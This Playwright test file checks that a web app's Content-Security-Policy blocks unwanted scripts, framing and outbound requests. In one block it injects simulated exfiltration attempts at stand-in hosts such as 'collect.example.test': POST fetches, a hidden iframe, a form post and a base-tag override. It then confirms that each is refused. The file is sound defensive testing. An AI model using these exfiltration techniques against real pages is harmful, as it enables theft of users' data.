import { expect, test } from '@playwright/test';
import type { Page } from '@playwright/test';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

import { PAGES } from './appPages';

// The build's Content-Security-Policy allows what the app loads and nothing else: every page,
// and the demos' own requests, must run under it without one refusal.

/** Every refusal the policy makes on the page, from its first script on. */
async function watchRefusals(page: Page) {
  const refusals: string[] = [];
  await page.exposeFunction('noteRefusal', (text: string) => refusals.push(text));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const note = (window as unknown as { noteRefusal: (text: string) => void }).noteRefusal;
      void note(`${event.effectiveDirective} refused ${event.blockedURI || '(inline)'}`);
    });
  });
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) refusals.push(message.text());
  });
  return refusals;
}

test('the page carries a policy that names its inline scripts and refuses the rest', async ({
  page,
}) => {
  await page.goto('/');
  const policy = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(policy).toMatch(/default-src 'self'/);
  expect(policy).toMatch(/object-src 'none'/);
  // The launch script, the start watch and the drawn home's start script, by hash; no script by
  // being inline.
  expect(policy!.match(/'sha256-[^']+'/g)).toHaveLength(3);
  expect(policy).not.toMatch(/script-src[^;]*'unsafe-(inline|eval)'/);

  // And it is enforced: a script from a host it does not name does not run.
  const refusals = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        document.addEventListener('securitypolicyviolation', (event) =>
          resolve(event.effectiveDirective),
        );
        const script = document.createElement('script');
        script.src = 'https://scripts.example.com/tracker.js';
        document.head.append(script);
      }),
  );
  expect(refusals).toBe('script-src-elem');
});

for (const address of PAGES) {
  test(`${address} runs under the policy`, async ({ page }) => {
    const refusals = await watchRefusals(page);
    await page.goto(address);
    await expect(page.getByTestId('app-root')).toBeVisible();
    await page.waitForLoadState('networkidle');
    await page.waitForTimeout(300);
    expect(refusals).toEqual([]);
  });
}

test('the weather requests go out under the policy', async ({ page }) => {
  const refusals = await watchRefusals(page);
  let asked = 0;
  await page.route('http://127.0.0.1:4499/**', (route) => {
    asked += 1;
    return route.fulfill({ status: 200, contentType: 'application/json', body: '{"cod":200}' });
  });
  await page.goto('/request/get');
  await page.getByRole('button', { name: /get/i }).first().click();
  await expect(page.getByText('Status code - 200')).toBeVisible();
  expect(asked).toBe(1);
  expect(refusals).toEqual([]);
});

// Each route a script in the page could carry data off by is refused by the policy itself,
// even to the gateway's hosts: its script runs in a frame of its own, under its own policy.
for (const [route, directive, attempt] of [
  [
    "fetch to the gateway's API",
    'connect-src',
    () =>
      void fetch('https://api.razorpay.com/v1/collect', { method: 'POST', body: 'x' }).catch(
        () => {},
      ),
  ],
  [
    'fetch to another host',
    'connect-src',
    () =>
      void fetch('https://collect.example.test/', { method: 'POST', body: 'x' }).catch(() => {}),
  ],
  [
    'a hidden frame',
    'frame-src',
    () => {
      const frame = document.createElement('iframe');
      frame.src = 'https://collect.example.test/?d=x';
      document.body.append(frame);
    },
  ],
  [
    'a form post',
    'form-action',
    () => {
      const form = document.createElement('form');
      form.method = 'POST';
      form.action = 'https://collect.example.test/';
      document.body.append(form);
      form.submit();
    },
  ],
  [
    'a base address',
    'base-uri',
    () => {
      const base = document.createElement('base');
      base.href = 'https://collect.example.test/';
      document.head.append(base);
    },
  ],
] as const) {
  test(`the policy refuses ${route}`, async ({ page }) => {
    const reached: string[] = [];
    await page.route(/^https:\/\//, (route) => {
      reached.push(route.request().url());
      return route.fulfill({ status: 204 });
    });
    await page.goto('/razorpay');
    await expect(page.getByTestId('app-root')).toBeVisible();
    const address = page.url();
    const refused = await page.evaluate(
      (source) =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (event) =>
            resolve(event.effectiveDirective),
          );
          new Function(`(${source})()`)();
        }),
      attempt.toString(),
    );
    expect(refused).toBe(directive);
    await page.waitForTimeout(300);
    expect(reached).toEqual([]);
    expect(page.url()).toBe(address);
  });
}

test("a page of another site cannot frame the app's pages", async ({ page, baseURL }) => {
  // Another origin on this machine, a server of the test's own.
  const server = createServer((_, response) => {
    response.writeHead(200, { 'Content-Type': 'text/html' });
    response.end(
      `<iframe src="${baseURL}checkout-frame.html"></iframe><iframe src="${baseURL}"></iframe>`,
    );
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  try {
    const { port } = server.address() as AddressInfo;
    await page.goto(`http://localhost:${port}/`);
    await page.waitForTimeout(1000);
    const framed = page.frames().filter((frame) => frame !== page.mainFrame());
    expect(framed).toHaveLength(2);
    for (const frame of framed) {
      // A refused frame holds the browser's error page, never the app's.
      expect(
        await frame.locator('[data-testid="app-root"], meta[name="checkout-script"]').count(),
      ).toBe(0);
    }
  } finally {
    server.close();
  }
});
